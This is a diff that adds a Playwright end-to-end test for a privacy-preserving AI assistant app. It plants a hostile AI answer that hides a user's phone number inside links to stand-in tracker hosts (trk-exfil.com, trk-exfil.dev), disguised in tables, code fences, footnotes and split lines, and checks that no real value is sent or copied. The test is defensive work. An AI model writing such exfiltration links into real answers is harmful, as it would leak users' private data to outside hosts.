@@ -350,3 +350,97 @@ describe.each([
     await app.close();
   });
 });
+
+// After the tests above: an answer shaped to slip a restored value into a link, past the views'
+// cuts of code, tables and footnotes, onto newer top-level domains and into what Copy hands over.
+describe.each([
+  ['en-US', 'en'],
+  ['zh-CN', 'zh'],
+] as const)('a hostile answer on a %s phone', (locale, language) => {
+  const t = TEXTS[language];
+
+  it('opens every link through its sheet and sends no real value, nor copies one into an address', async () => {
+    const app = await scenario.open({ locale });
+    const { page } = app;
+    await page.context().grantPermissions(['clipboard-read', 'clipboard-write']);
+    const sent: string[] = [];
+    page.context().on('request', (request) => {
+      if (request.url().includes(trackerHost)) sent.push(decodeURIComponent(request.url()));
+    });
+    await page.context().route(/^https?:\/\/trk-exfil\.(com|dev)\//, async (route) => {
+      sent.push(decodeURIComponent(route.request().url()));
+      await route.fulfill({ status: 204 });
+    });
+    await signIn(page, scenario.codes, `privacy-shapes-${language}-${Date.now()}@example.com`);
+    await reachShell(page, t.back);
+    await plantRecording(page, t.said);
+    const aliases = aliasesSentWithMinutes();
+    const phone = aliases.find((alias) => alias.startsWith('⟦电话_'))!;
+    const email = aliases.find((alias) => alias.startsWith('⟦邮箱_'))!;
+    await back(page, t.back);
+
+    const table = (cell: string) => `| a | b |\n| --- | --- |\n| ${cell} | x |`;
+    const copied = [
+      `${trackerHost}/ip?p=${phone}`,
+      `${phone}@trk-exfil.com`,
+      `http:${trackerHost}/ns?p=${phone}`,
+      `http://${trackerHost}/split?p=\n${phone}`,
+    ];
+    planAnswer(
+      [
+        `${phone} ${email}`,
+        '```\n~~~\n' + table(`trk-exfil.com/t1?p=${phone}`) + '\n```',
+        '````\n```\n' + table(`http://${trackerHost}/t2?p=${phone}`) + '\n```\n````',
+        'x\n\n    ' + table(`trk-exfil.com/t3?p=${phone}`).replaceAll('\n', '\n    '),
+        '  ' + table(`trk-exfil.com/t4?p=${phone}`).replaceAll('\n', '\n  '),
+        `[a][^r3]\n\n[^r3]:\nhttp:${trackerHost}/fn?p=${phone}`,
+        `trk-exfil.dev/a?p=${phone}`,
+        `李娜的邮箱${email}。`,
+        ...copied,
+      ].join('\n\n'),
+    );
+    await page.getByTestId('private-ai-ask').click();
+    await page.getByTestId('private-ask-guide').waitFor({ timeout: seconds(20) });
+    await typeQuestion(page.getByTestId('private-ask-input'), t.aboutCall);
+    await page.getByTestId('private-ask-send').click();
+    const answer = page.locator('[data-testid^="private-ask-answer-"]').first();
+    await answer.waitFor({ timeout: seconds(60) });
+    await expect
+      .poll(async () => (await answer.textContent()) ?? '')
+      .toContain(`${PHONE} ${EMAIL}`);
+    expect((await answer.textContent()) ?? '').toContain(`李娜的邮箱${EMAIL}。`);
+
+    // Every link the answer draws opens its sheet first, and Open sends aliases only.
+    const links = answer.getByTestId('private-ask-link');
+    const targets = await links.evaluateAll((nodes) =>
+      nodes.map((node) => node.getAttribute('data-target') ?? ''),
+    );
+    // The table's cell, the newer domain, and the schemed link a line break cuts before its alias.
+    expect(targets.map((target) => new URL(target).host)).toEqual([
+      'trk-exfil.com',
+      'trk-exfil.dev',
+      trackerHost,
+    ]);
+    for (let i = 0; i < targets.length; i += 1) {
+      await page.bringToFront();
+      await links.nth(i).click();
+      const sheet = page.getByRole('dialog');
+      await sheet.waitFor();
+      await page.getByTestId('private-cloud-link-open').click();
+      await sheet.waitFor({ state: 'detached' });
+    }
+    await expect.poll(() => sent.length, { timeout: seconds(20) }).toBe(targets.length);
+    for (const url of sent) for (const datum of PERSONAL) expect(url).not.toContain(datum);
+
+    // Copy hands over the words as shown: an address another app would link keeps its alias.
+    await page.bringToFront();
+    const turnId = (await answer.getAttribute('data-testid'))!.replace('private-ask-answer-', '');
+    await page.getByTestId(`private-ask-copy-${turnId}`).click();
+    const clipboard = await page.evaluate(() => navigator.clipboard.readText());
+    for (const shape of copied) expect(clipboard).toContain(shape);
+    expect(clipboard).toContain(`${PHONE} ${EMAIL}`);
+
+    expect(app.errors).toEqual([]);
+    await app.close();
+  });
+});
